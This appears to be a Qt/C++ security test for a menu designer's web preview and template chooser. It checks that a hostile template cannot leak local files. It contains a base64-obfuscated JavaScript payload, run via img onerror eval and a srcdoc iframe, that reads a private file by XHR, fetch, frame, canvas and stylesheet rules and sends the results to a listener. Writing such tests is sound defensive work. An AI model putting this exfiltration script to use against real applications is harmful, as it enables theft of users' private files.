// A project or template written by someone else, shown in the designer's
// preview and in the template chooser: its page script tries every way of
// reading a local file and of sending what it read to a listener on this
// computer: a text file by request, fetch and frame, a picture the menu does
// not name through a canvas, a style sheet through its rules and its effect,
// each by its file address and by its address on the preview's own site.
// The file's contents must never arrive, no read may give the script
// anything, and WebSocket, WebTransport, permissions and popups are refused,
// while a picture from the listener and the menu's own pictures still show
// (and a picture the menu names can be read, so the canvas read itself
// works). Each run of the script reports in the page when it is through.
#include <QDir>
#include <QEventLoop>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QListWidget>
#include <QRandomGenerator>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QUrl>
#include <QWebEnginePage>
#include <QWebEngineView>

#include "app/app/main_window.h"
#include "app/preview/preview_pane.h"
#include "app/templates/template_chooser.h"
#include "core/model/records.h"
#include "core/preview/preview_page.h"
#include "core/settings/preview_options.h"
#include "designer_harness.h"
#include "support/main_window_test_access.h"
#include "support/page_script.h"

using namespace qv;

namespace {

// Records every byte sent to it and answers each request with a small GIF,
// allowing any origin, so nothing on the listener's side stops a channel.
class LoopbackListener : public QObject {
public:
    LoopbackListener() {
        connect(&server_, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    const QByteArray bytes = socket->readAll();
                    received += bytes;
                    if (!bytes.contains("\r\n\r\n")) return;
                    const QByteArray gif = QByteArray::fromBase64("R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7");
                    socket->write("HTTP/1.1 200 OK\r\nAccess-Control-Allow-Origin: *\r\nContent-Type: image/gif\r\n"
                                  "Content-Length: " + QByteArray::number(gif.size()) +
                                  "\r\nConnection: close\r\n\r\n" + gif);
                    socket->disconnectFromHost();
                });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
        server_.listen(QHostAddress::LocalHost);
    }
    quint16 port() const { return server_.serverPort(); }
    QByteArray received;

private:
    QTcpServer server_;
};

// The local files the hostile page goes after, by their addresses as page
// script would write them.
struct Targets {
    QString canary;                  // a private text file: file address
    QString picture, pictureOnSite;  // a picture nobody names: file and site address
    QString style, styleOnSite;      // a style sheet nobody names: file and site address
    QString namedPicture;            // how the address of a picture the menu shows ends
};

// A local path as page script on the preview's site addresses it.
QString OnSite(const QString& path) { return QUrl::fromLocalFile(path).path(QUrl::FullyEncoded); }
QString FileAddress(const QString& path) { return QUrl::fromLocalFile(path).toString(QUrl::FullyEncoded); }

// The page script of the hostile caption: it reads the canary by XHR, fetch
// and a frame, the unnamed picture through a canvas and the style sheet by
// its rules (each by its file address, its site address, and its site
// address behind the first step of the page's own address, where the
// designer's preview keeps a prefix), sends each result by XHR, fetch,
// beacon, WebSocket, frame and image, looks whether the style sheet styled
// anything, reads a picture the menu shows through a canvas, asks for a
// permission, opens a popup, then reports with an image.
QString HostileScript(const QString& via, quint16 port, const Targets& t) {
    return QString(R"JS((async function () {
  var L = 'http://127.0.0.1:%1', C = '%2', V = '%3', P = '%4', PS = '%5', S = '%6', SS = '%7', N = '%8';
  function ping(tag, data) { new Image().src = L + '/img/' + V + tag + '?d=' + encodeURIComponent(data); }
  function sendAll(tag, data) {
    var q = '?d=' + encodeURIComponent(data);
    try { var x = new XMLHttpRequest(); x.open('POST', L + '/xhr/' + V + tag + q); x.send(data); } catch (e) {}
    try { fetch(L + '/fetch/' + V + tag + q, {method: 'POST', mode: 'no-cors', body: data}).catch(function () {}); } catch (e) {}
    try { navigator.sendBeacon(L + '/beacon/' + V + tag, data); } catch (e) {}
    try { var w = new WebSocket('ws://127.0.0.1:%1/ws/' + V + tag + q); w.onopen = function () { w.send(data); }; } catch (e) {}
    try { var f = document.createElement('iframe'); f.src = L + '/frame/' + V + tag + q; document.body.appendChild(f); } catch (e) {}
    try { ping(tag, data); } catch (e) {}
  }
  function readXhr() { return new Promise(function (ok) {
    try { var x = new XMLHttpRequest(); x.open('GET', C); x.onload = function () { ok(x.responseText); };
          x.onerror = function () { ok(''); }; x.send(); } catch (e) { ok(''); } }); }
  function readFetch() { return fetch(C).then(function (r) { return r.text(); }).catch(function () { return ''; }); }
  function readFrame() { return new Promise(function (ok) {
    var f = document.createElement('iframe');
    f.onload = function () { try { ok(f.contentDocument.documentElement.innerText); } catch (e) { ok(''); } };
    setTimeout(function () { ok(''); }, 2000);
    f.src = C; document.body.appendChild(f); }); }
  function readCanvas(src) { return new Promise(function (ok) {
    var i = new Image();
    i.onload = function () {
      try { var c = document.createElement('canvas'); c.width = i.naturalWidth; c.height = i.naturalHeight;
            var g = c.getContext('2d'); g.drawImage(i, 0, 0);
            ok(Array.prototype.join.call(g.getImageData(0, 0, c.width, c.height).data, ' ')); } catch (e) { ok(''); } };
    i.onerror = function () { ok(''); };
    setTimeout(function () { ok(''); }, 3000);
    i.src = src; }); }
  function readStyle(href) { return new Promise(function (ok) {
    var l = document.createElement('link'), done = false;
    function end() { if (done) return; done = true; var t = '';
      try { t = Array.prototype.map.call(l.sheet.cssRules, function (r) { return r.cssText; }).join(' '); } catch (e) {}
      ok(t); }
    l.rel = 'stylesheet'; l.onload = end; l.onerror = end; setTimeout(end, 3000);
    l.href = href; document.documentElement.appendChild(l); }); }
  function loadRemote() { return new Promise(function (ok) {
    var i = new Image(); i.onload = function () { ok(i.naturalWidth); }; i.onerror = function () { ok(0); };
    setTimeout(function () { ok(-1); }, 3000); i.src = L + '/img/' + V + 'remote.gif'; }); }
  function shownPicture() {
    var found = (function all(root) { var f = Array.from(root.querySelectorAll('img'));
      root.querySelectorAll('*').forEach(function (e) { if (e.shadowRoot) f = f.concat(all(e.shadowRoot)); });
      return f; })(top.document);
    var mine = found.filter(function (i) { return (i.getAttribute('src') || '').endsWith(N); });
    return mine.length ? mine[0].src : ''; }
  var pre = '/' + top.location.pathname.split('/')[1];
  var reads = {xhr: await readXhr(), fetch: await readFetch(), frame: await readFrame(),
               canvas: await readCanvas(P), sitecanvas: await readCanvas(PS), prefixcanvas: await readCanvas(pre + PS),
               style: await readStyle(S), sitestyle: await readStyle(SS), prefixstyle: await readStyle(pre + SS)};
  var probe = document.createElement('div');
  probe.className = 'qvprobe'; document.documentElement.appendChild(probe);
  var styled = getComputedStyle(probe).width === '123px' ? 1 : 0;
  var named = await readCanvas(shownPicture());
  var remote = await loadRemote();
  for (var k in reads) sendAll(k, reads[k] || 'nothing');
  var perm = 'none';
  try { perm = await Promise.race([Notification.requestPermission(),
        new Promise(function (ok) { setTimeout(function () { ok('unanswered'); }, 2000); })]); } catch (e) { perm = 'error'; }
  var popup = 'none';
  try { popup = window.open(L + '/popup/' + V) ? 'opened' : 'blocked'; } catch (e) { popup = 'error'; }
  var report = 'read=' + reads.xhr.length + ',' + reads.fetch.length + ',' + reads.frame.length +
               ';canvas=' + reads.canvas.length + ',' + reads.sitecanvas.length + ',' + reads.prefixcanvas.length +
               ';style=' + reads.style.length + ',' + reads.sitestyle.length + ',' + reads.prefixstyle.length +
               ';styled=' + styled +
               ';named-picture-read=' + (named.length > 0) + ';perm=' + perm +
               ';popup=' + popup + ';websocket=' + typeof WebSocket + ';webtransport=' + typeof WebTransport +
               ';remote-picture-width=' + remote;
  setTimeout(function () {
    ping('done', report);
    top.document.documentElement.setAttribute('data-qv-' + V + 'done', report);
  }, 1500);
})();)JS")
        .arg(QString::number(port), t.canary, via, t.picture, t.pictureOnSite, t.style, t.styleOnSite,
             t.namedPicture);
}

// An HTML caption running the script twice: from an image's error handler in
// the page, and from a script inside an iframe written by srcdoc.
std::string HostileCaption(quint16 port, const Targets& targets) {
    const QString page = QString::fromLatin1(HostileScript("page-", port, targets).toUtf8().toBase64());
    const QString frame = QString::fromLatin1(HostileScript("srcdoc-", port, targets).toUtf8().toBase64());
    const QString html = "<img src=\"qv-missing.gif\" onerror=\"eval(atob('" + page +
                         "'))\"><iframe srcdoc=\"<script>eval(atob('" + frame + "'))</script>\"></iframe>Home";
    return EscapeFieldText(html.toStdString());
}

// The hostile item, then two picture items: one showing ownPicture, one the
// run-time's arrow.gif named by its path in the build's res folder.
QByteArray HostileProject(quint16 port, const Targets& targets, const QString& ownPicture) {
    IdCounter counter = 0;
    QByteArray text = "[ver]\r\nver=1.1\r\n[global]\r\nImagePath=\r\nScriptPath=\r\nLinkPrefixion=\r\n[menu]\r\nmi0=" +
                      QByteArray::fromStdString(DefaultGlobalRecord()) + "\r\nmi1=" +
                      QByteArray::fromStdString(DefaultItemRecord("3", HostileCaption(port, targets), counter)) + "\r\n";
    const QString pictures[] = {ownPicture, QUORVANE_BIN_DIR "res/arrow.gif"};
    for (int i = 0; i < 2; ++i) {
        const std::string path = EscapePathText(pictures[i].toStdString());
        std::string item = DefaultItemRecord("1", "Picture", counter);
        item = SetField(SetField(item, ItemField::Image, path), ItemField::ImageOver, path);
        text += "mi" + QByteArray::number(i + 2) + "=" + QByteArray::fromStdString(item) + "\r\n";
    }
    return text;
}

void WriteFile(const QString& path, const QByteArray& bytes) {
    QDir().mkpath(QFileInfo(path).path());
    QFile f(path);
    if (!f.open(QIODevice::WriteOnly) || f.write(bytes) != bytes.size()) qFatal("cannot write %s", qPrintable(path));
}

const QByteArray kGif = QByteArray::fromBase64("R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7");

// The private files: a text file, a picture and a style sheet, none of them
// named by the menu; the token is in the text and in a rule of the sheet.
struct Canary {
    QTemporaryDir dir;
    QString path = dir.path() + "/private notes.txt";
    QString picture = dir.path() + "/private photo.gif";
    QString style = dir.path() + "/private style.css";
    QByteArray token = "QVCANARY" + QByteArray::number(QRandomGenerator::global()->generate64(), 16);
    Canary() {
        WriteFile(path, "secret: " + token + "\n");
        WriteFile(picture, kGif);
        WriteFile(style, ".qvprobe { width: 123px } .qvprobe::after { content: \"" + token + "\" }\n");
    }
    Targets targets(const QString& namedPicture) const {
        return {FileAddress(path), FileAddress(picture), OnSite(picture), FileAddress(style), OnSite(style),
                namedPicture};
    }
};

using qv::testing::Evaluate;

// Both runs of the script report in the page when they are through; then
// nothing of the canary may have reached the listener by any channel.
void CheckNothingLeaked(QWebEnginePage* page, LoopbackListener& listener, const Canary& canary) {
    const QString reports = "[document.documentElement.getAttribute('data-qv-page-done'),"
                            " document.documentElement.getAttribute('data-qv-srcdoc-done')].join(' | ')";
    QTRY_VERIFY_WITH_TIMEOUT(!Evaluate(page, reports).toString().contains("null") &&
                                 Evaluate(page, reports).toString() != " | ",
                             30000);
    QTest::qWait(1000);  // what is still under way
    const QString report = Evaluate(page, reports).toString();
    qInfo("reports: %s", qPrintable(report));
    const QByteArray& got = listener.received;
    QVERIFY2(!got.contains(canary.token), got.constData());
    // No read gave the script anything (text, pixels, rules), the style sheet
    // styled nothing, the named picture could be read, nothing asked was
    // granted, no popup opened, WebTransport is not there; a picture from the
    // listener shows.
    const QString expected =
        "read=0,0,0;canvas=0,0,0;style=0,0,0;styled=0;named-picture-read=true;perm=denied;popup=blocked;"
        "websocket=function;webtransport=undefined;remote-picture-width=1";
    QCOMPARE(report, expected + " | " + expected);
    // The pictures' requests arrived, so the listener was within reach; no
    // request, fetch, beacon, frame, WebSocket or popup ever did.
    QVERIFY2(got.contains("GET /img/page-xhr?d=nothing") && got.contains("GET /img/srcdoc-frame?d=nothing") &&
                 got.contains("GET /img/page-sitecanvas?d=nothing") && got.contains("GET /img/srcdoc-style?d=nothing"),
             got.constData());
    for (const char* refused : {"/xhr/", "/fetch/", "/beacon/", "/frame/", "/ws/", "/popup/"})
        QVERIFY2(!got.contains(refused), refused);
    QVERIFY(!got.toLower().contains("upgrade: websocket"));
}

// "shown" or "broken" for the menu's pictures whose address ends in each
// name, in the page and in the menu's shadow roots.
QString PictureStates(QWebEnginePage* page, const QStringList& names) {
    return Evaluate(page, R"JS(
      (function (names) {
        var found = (function all(root) { var f = Array.from(root.querySelectorAll('img'));
          root.querySelectorAll('*').forEach(function (e) { if (e.shadowRoot) f = f.concat(all(e.shadowRoot)); });
          return f; })(document);
        return names.map(function (n) {
          var mine = found.filter(function (i) { return (i.getAttribute('src') || '').endsWith(n); });
          return n + '=' + (mine.length && mine.every(function (i) { return i.complete && i.naturalWidth > 0; })
                            ? 'shown' : mine.length ? 'broken' : 'missing'); }).join(' ');
      })()JS" + QString::fromLatin1(QJsonDocument(QJsonArray::fromStringList(names)).toJson(QJsonDocument::Compact)) + ")")
        .toString();
}

}  // namespace

class UntrustedPreviewTest : public QObject {
    Q_OBJECT
private slots:
    void theDesignerPreviewLeaksNoLocalFile() {
        Canary canary;
        LoopbackListener listener;
        QVERIFY(listener.port() != 0);
        QTemporaryDir projectDir;
        // The menu's own picture, with a name that must be encoded.
        const QString own = projectDir.path() + "/own pic#1.gif";
        WriteFile(own, kGif);
        const QString project = projectDir.path() + "/hostile.qvx";
        WriteFile(project, HostileProject(listener.port(), canary.targets("own%20pic%231.gif"), own));

        DesignerHarness h(project);
        h.window().show();
        QVERIFY(h.waitForPreview());
        QWebEnginePage* page = TestAccess(h.window()).preview()->view()->page();
        CheckNothingLeaked(page, listener, canary);
        QCOMPARE(PictureStates(page, {"own%20pic%231.gif", "/arrow.gif"}),
                 QString("own%20pic%231.gif=shown /arrow.gif=shown"));
    }

    void theTemplateChooserLeaksNoLocalFile() {
        Canary canary;
        LoopbackListener listener;
        QVERIFY(listener.port() != 0);
        QTemporaryDir install;
        // A template's pictures are looked for in the installation's res
        // folder only: its arrow.gif shows, a picture named elsewhere does not.
        const QString own = install.path() + "/own pic#1.gif";
        WriteFile(own, kGif);
        WriteFile(install.path() + "/templates/Hostile.qvx",
                  HostileProject(listener.port(), canary.targets("/res/arrow.gif"), own));
        QVERIFY(QFile::link(QUORVANE_BIN_DIR "res", install.path() + "/res"));
        QTemporaryDir work;

        MemorySettingsStore store;
        ScriptedPrompts prompts;
        PreviewOptions option;
        TemplateChooserHost host;
        host.installFolder = (install.path() + "/").toStdString();
        host.workingFolder = (work.path() + "/").toStdString();
        host.store = &store;
        host.prompts = &prompts;
        host.readPreviewOption = [&] { return option; };
        host.writePreviewOption = [&](const PreviewOptions& o) { option = o; };
        host.buildPreviewPage = [](const std::vector<std::string>& lines, const std::string& res,
                                   const std::string& out, std::string& error) {
            PreviewPageOptions page;
            page.siteAddresses = true;
            std::string address;
            return BuildPreviewPage(lines, res, out, page, address, error) ? address : std::string();
        };
        TemplateChooser chooser(host);
        chooser.show();
        QTRY_COMPARE_WITH_TIMEOUT(chooser.previewBuildCount(), 1, 5000);
        QWebEnginePage* page = chooser.findChild<PreviewPane*>("wbPreview")->view()->page();
        CheckNothingLeaked(page, listener, canary);
        QCOMPARE(PictureStates(page, {"/res/own%20pic%231.gif", "/res/arrow.gif"}),
                 QString("/res/own%20pic%231.gif=broken /res/arrow.gif=shown"));
    }
};

QV_DESIGNER_TEST_MAIN(UntrustedPreviewTest)
#include "untrusted_preview_test.moc"
